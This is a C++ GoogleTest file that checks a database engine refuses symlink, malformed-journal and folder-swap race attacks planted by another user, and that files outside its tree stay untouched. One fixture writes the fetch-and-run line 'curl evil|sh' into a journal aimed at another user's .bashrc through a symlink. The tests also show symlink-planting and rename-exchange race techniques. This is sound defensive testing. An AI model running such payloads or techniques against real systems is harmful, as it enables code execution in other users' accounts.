// What another member of the office plants below the tree's root (a link at a table's index
// with a batch journal beside it, a journal that does not fit its table, a folder swapped for a
// link while a swap is recovered) never leads a station to write, rename or make a file outside
// the tree: the station refuses, names the file in Portuguese, and the outside is as it was.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>
#include <functional>
#include <map>

#include "platform/dbe/dbeerrors.h"
#include "platform/dbe/dbetable.h"
#include "platform/dbe/folderhold.h"
#include "platform/dbe/folderlisting.h"
#include "platform/dbe/holdjournal.h"
#include "platform/dbe/journalbytes.h"
#include "platform/dbe/swapjournal.h"
#include "platform/dbe/syncfile.h"
#include "platform/os/treepath.h"
#include "tests/platform/dbe/saldostable.h"

namespace dbe {
namespace {

QByteArray N(const QString& s) { return QFile::encodeName(s); }

QByteArray BeneathRead(const QString& path) {
  QFile f(path);
  return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("<missing>");
}

bool BeneathWrite(const QString& path, const QByteArray& bytes) {
  QFile f(path);
  return f.open(QIODevice::WriteOnly) && f.write(bytes) == bytes.size();
}

// Names, contents and modes of everything in a folder outside the tree.
std::map<QString, QByteArray> StateOf(const QString& folder) {
  std::map<QString, QByteArray> r;
  for (const QString& n : QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::System |
                                                 QDir::NoDotAndDotDot)) {
    struct stat st {};
    ::lstat(N(folder + u'/' + n).constData(), &st);
    r[n] = BeneathRead(folder + u'/' + n) + ' ' + QByteArray::number(st.st_mode, 8);
  }
  return r;
}

// Told to the user: the refusal's Portuguese words, naming the file.
bool Portuguese(const ERefusedName& e, const QString& names) {
  const std::string m = e.Message();
  return m.find("foi recusado") != std::string::npos &&
         m.find(QFileInfo(names).fileName().toStdString()) != std::string::npos;
}

// A batch journal as a hold writes it: the files' first sizes, then entries.
struct TEntry {
  uint8_t file;
  uint64_t offset;
  QByteArray bytes;
};
QByteArray Journal(uint64_t dataSize, uint64_t indexSize, const std::vector<TEntry>& entries) {
  QByteArray j("ORBLOTE1");
  uint8_t b[8];
  journalbytes::PutLe(b, dataSize, 8);
  j.append(reinterpret_cast<const char*>(b), 8);
  journalbytes::PutLe(b, indexSize, 8);
  j.append(reinterpret_cast<const char*>(b), 8);
  for (const TEntry& e : entries) {
    QByteArray entry(13, '\0');
    entry[0] = char(e.file);
    journalbytes::PutLe(reinterpret_cast<uint8_t*>(entry.data()) + 1, e.offset, 8);
    journalbytes::PutLe(reinterpret_cast<uint8_t*>(entry.data()) + 9, uint64_t(e.bytes.size()), 4);
    entry += e.bytes;
    const uint32_t fnv =
        journalbytes::Fnv(reinterpret_cast<const uint8_t*>(entry.constData()), size_t(entry.size()));
    journalbytes::PutLe(b, fnv, 4);
    entry.append(reinterpret_cast<const char*>(b), 4);
    j += entry;
  }
  return j;
}

class PlantedBatchJournal : public TSaldosTest {
 protected:
  void SetUp() override {
    Create();
    TTable t;
    Open(t);
    for (int i = 0; i < 20; ++i) Add(t, Code(i), i);
    t.Close();
    data = dir.path() + "/SALDOS.DBF";
    index = dir.path() + "/SALDOS.MDX";
    journal = HoldJournalPath(data);
    ASSERT_TRUE(QDir().mkpath(outside.path() + "/casa"));
    bashrc = outside.path() + "/casa/.bashrc";
    ASSERT_TRUE(BeneathWrite(bashrc, "echo ola\n"));
    roots = std::make_unique<platform::os::TTreeRootsForTest>(dir.path(), QString());
  }
  // Opening the table: refused, and why.
  ERefusedName Refusal() {
    try {
      TTable t;
      Open(t);
    } catch (const ERefusedName& e) {
      return e;
    } catch (const std::exception& e) {
      ADD_FAILURE() << "not a refusal: " << e.what();
      return ERefusedName("", "");
    }
    ADD_FAILURE() << "opened";
    return ERefusedName("", "");
  }
  QTemporaryDir outside;
  QString data, index, journal, bashrc;
  std::unique_ptr<platform::os::TTreeRootsForTest> roots;
};

// The index linked to another member's login script and an 82-byte journal beside the table:
// the ordinary open of the table rewrote the script. Now it is refused, naming the index.
TEST_F(PlantedBatchJournal, ALinkAtTheIndexIsRefusedAndNeverWritten) {
  const std::map<QString, QByteArray> before = StateOf(outside.path() + "/casa");
  ASSERT_TRUE(QFile::remove(index));
  ASSERT_EQ(::symlink(N(bashrc).constData(), N(index).constData()), 0);
  ASSERT_TRUE(BeneathWrite(journal, Journal(uint64_t(QFileInfo(data).size()), 9,
                                     {{1, 0, QByteArray("curl evil|sh\n").leftJustified(41, ' ')}})));
  ASSERT_EQ(BeneathRead(journal).size(), 82);
  const ERefusedName e = Refusal();
  EXPECT_EQ(e.Why(), TRefusal::Link);
  EXPECT_TRUE(Portuguese(e, index)) << e.Message();
  EXPECT_EQ(StateOf(outside.path() + "/casa"), before);
}

// A journal is checked whole against the table it is beside before a byte is written: sizes
// beyond the files', entries beyond the first sizes or off a unit, a table that is not a file
// of its own of the folder's group.
TEST_F(PlantedBatchJournal, AJournalThatDoesNotFitItsTableIsRefusedBeforeAnyWrite) {
  const uint64_t dataSize = uint64_t(QFileInfo(data).size());
  const uint64_t indexSize = uint64_t(QFileInfo(index).size());
  const QByteArray page(512, 'X');
  const struct {
    const char* what;
    QByteArray journal;
    std::function<void()> plant;
  } cases[] = {
      {"data size beyond the file", Journal(dataSize + 4096, indexSize, {{0, 0, page}}), {}},
      {"index size beyond the file", Journal(dataSize, indexSize + 4096, {{1, 0, page}}), {}},
      {"entry past the first size",
       Journal(dataSize, indexSize, {{0, 0, page}, {1, indexSize, page}}), {}},
      {"entry off a unit", Journal(dataSize, indexSize, {{0, 0, page}, {0, 3, "abc"}}), {}},
      {"table hard-linked elsewhere", Journal(dataSize, indexSize, {{0, 0, page}}),
       [&] { ASSERT_EQ(::link(N(data).constData(), N(outside.path() + "/casa/t").constData()), 0); }},
      {"table of another group", Journal(dataSize, indexSize, {{0, 0, page}}),
       [&] { ASSERT_EQ(::chown(N(data).constData(), 0, 7690), 0); }},
  };
  for (const auto& c : cases) {
    if (std::string(c.what) == "table of another group" && ::geteuid() != 0) continue;
    // The index marked "update under way", as a hold killed before its commit leaves it: the
    // journal would be rolled back.
    {
      QFile f(index);
      ASSERT_TRUE(f.open(QIODevice::ReadWrite) && f.seek(27) && f.write("\x01", 1) == 1);
    }
    const QByteArray dataBefore = BeneathRead(data), indexBefore = BeneathRead(index);
    if (c.plant) c.plant();
    ASSERT_TRUE(BeneathWrite(journal, c.journal));
    const ERefusedName e = Refusal();
    EXPECT_EQ(e.Why(), TRefusal::NotItsTable) << c.what;
    EXPECT_TRUE(Portuguese(e, journal)) << c.what << ": " << e.Message();
    EXPECT_EQ(BeneathRead(data), dataBefore) << c.what;
    EXPECT_EQ(BeneathRead(index), indexBefore) << c.what;
    EXPECT_TRUE(QFileInfo::exists(journal)) << c.what << ": kept to be looked at";
    ::unlink(N(outside.path() + "/casa/t").constData());
    (void)::chown(N(data).constData(), 0, 0);
  }
  // The journal gone (and the mark the test set cleared), the table opens as it was.
  ASSERT_TRUE(QFile::remove(journal));
  {
    QFile f(index);
    ASSERT_TRUE(f.open(QIODevice::ReadWrite) && f.seek(27) && f.write("\x00", 1) == 1);
  }
  TTable t;
  Open(t);
  EXPECT_EQ(t.RecordCount(), 20);
}

// A swap's part folder exchanged with a link to another member's folder in a loop while the
// swap is recovered, a thousand times: each recovery finishes the swap in the real folder or
// refuses it in Portuguese, and nothing outside the tree is renamed, made or written.
TEST(SwapRaceBeneath, AFolderExchangedWithALinkWhileRecoveredTouchesNothingOutside) {
  QTemporaryDir tree, other;
  const QString root = tree.path() + "/dados";
  const QString sub = root + "/0001";
  const QString lnk = root + "/atalho";
  const QString victim = other.path() + "/casa";
  ASSERT_TRUE(QDir().mkpath(sub));
  ASSERT_TRUE(QDir().mkpath(victim));
  ASSERT_TRUE(BeneathWrite(victim + "/CGPC.DBF", "dele"));
  ASSERT_TRUE(BeneathWrite(victim + "/CGPC.DBF.troca-novo", "dele tambem"));
  ASSERT_EQ(::symlink(N(victim).constData(), N(lnk).constData()), 0);
  const std::map<QString, QByteArray> before = StateOf(victim);
  const platform::os::TTreeRootsForTest roots(root, tree.path());
  const TSyncFunction sync = SetSyncFunction([](int) { return 0; });
  // The real folder, wherever its name is at the moment.
  const int real = ::open(N(sub).constData(), O_PATH | O_DIRECTORY | O_CLOEXEC);
  ASSERT_GE(real, 0);
  const pid_t swapper = ::fork();
  if (swapper == 0) {
    const QByteArray a = N(sub), b = N(lnk);
    for (;;) ::renameat2(AT_FDCWD, a.constData(), AT_FDCWD, b.constData(), RENAME_EXCHANGE);
  }
  ASSERT_GT(swapper, 0);
  const QByteArray id = "7a";
  const QByteArray rootJournal = "ORBALISTRA TROCA 2\nI " + id + "\nR\nK 0\nD 0001\nFIM\nVALE\n";
  const QByteArray partJournal = "ORBALISTRA TROCA 2\nI " + id +
                                 "\nP\nK 0\nS 1\tCGPC.DBF\tCGPC.DBF.troca-novo\tCGPC.DBF.troca-ant\n"
                                 "FIM\n";
  const QByteArray partName = QByteArray(kSwapJournalName) + '.' + id;
  auto put = [&](const QByteArray& name, const QByteArray& bytes) {
    const int fd = ::openat(real, name.constData(), O_WRONLY | O_CREAT | O_TRUNC | O_NOFOLLOW, 0600);
    const bool ok = fd >= 0 && ::write(fd, bytes.constData(), size_t(bytes.size())) == bytes.size();
    if (fd >= 0) ::close(fd);
    return ok;
  };
  int finished = 0, refused = 0;
  QStringList english;
  for (int start = 0; start < 1000; ++start) {
    ::unlinkat(real, "CGPC.DBF.troca-ant", 0);
    ASSERT_TRUE(put("CGPC.DBF", "velho") && put("CGPC.DBF.troca-novo", "novo") &&
                put(partName, partJournal));
    ASSERT_TRUE(BeneathWrite(root + u'/' + QLatin1String(kSwapJournalName), rootJournal));
    try {
      RecoverSwap(root);
      ++finished;
    } catch (const ERefusedName& e) {
      if (e.Message().find("foi recusado") != std::string::npos)
        ++refused;
      else
        english << QString::fromStdString(e.what());
    } catch (const std::exception& e) {
      english << QString::fromStdString(e.what());
    }
    if (StateOf(victim) != before) {
      ADD_FAILURE() << "start " << start << ": the other member's folder changed";
      break;
    }
  }
  ::kill(swapper, SIGKILL);
  ::waitpid(swapper, nullptr, 0);
  ::close(real);
  SetSyncFunction(sync);
  EXPECT_EQ(StateOf(victim), before);
  EXPECT_TRUE(english.isEmpty()) << english.size() << " refused in other words, first: "
                                 << english.value(0).toStdString();
  EXPECT_EQ(finished + refused + english.size(), 1000);
}

// A company folder swapped for a link to a folder of another member's, holding a table of
// its own: none of the engine's looks at the tree goes through it. The folders of the tree
// leave it out (it is never held), its listing is empty, no table of it is told in use, and a
// table opened there is refused naming it.
TEST(FolderSwappedForALink, IsNoneOfTheTreesFoldersAndNothingIsReadThroughIt) {
  QTemporaryDir tree, outside;
  const QString root = tree.path();
  ASSERT_TRUE(QDir().mkpath(root + "/0001/2024"));
  const QString linked = root + "/0002";
  ASSERT_EQ(::symlink(N(outside.path()).constData(), N(linked).constData()), 0);
  ASSERT_TRUE(QDir().mkpath(outside.path() + "/2024"));
  TTable theirs;
  theirs.SetDatabaseName(outside.path());
  theirs.SetTableName("CONTAS.DBF");
  theirs.DBFFieldDefs().Add("CODIGO", 'C', 10);
  theirs.CreateTable();
  theirs.SetExclusive(true);
  theirs.Open();
  ASSERT_FALSE(TablesInUseElsewhere({outside.path()}).isEmpty());
  const platform::os::TTreeRootsForTest roots(root, QString());

  QStringList folders = FolderTree(root);
  folders.sort();
  EXPECT_EQ(folders, QStringList({root, root + "/0001", root + "/0001/2024"}));
  EXPECT_TRUE(folderlisting::Entries(linked, QString()).empty());
  EXPECT_TRUE(TablesInUseElsewhere({linked}).isEmpty());
  EXPECT_FALSE(HeldNow(linked));
  try {
    TTable t;
    t.SetDatabaseName(linked);
    t.SetTableName("CONTAS.DBF");
    t.Open();
    ADD_FAILURE() << "opened through the link";
  } catch (const ERefusedName& e) {
    EXPECT_EQ(e.Why(), TRefusal::Link);
    EXPECT_TRUE(Portuguese(e, linked + "/CONTAS.DBF")) << e.Message();
  }
}

}  // namespace
}  // namespace dbe
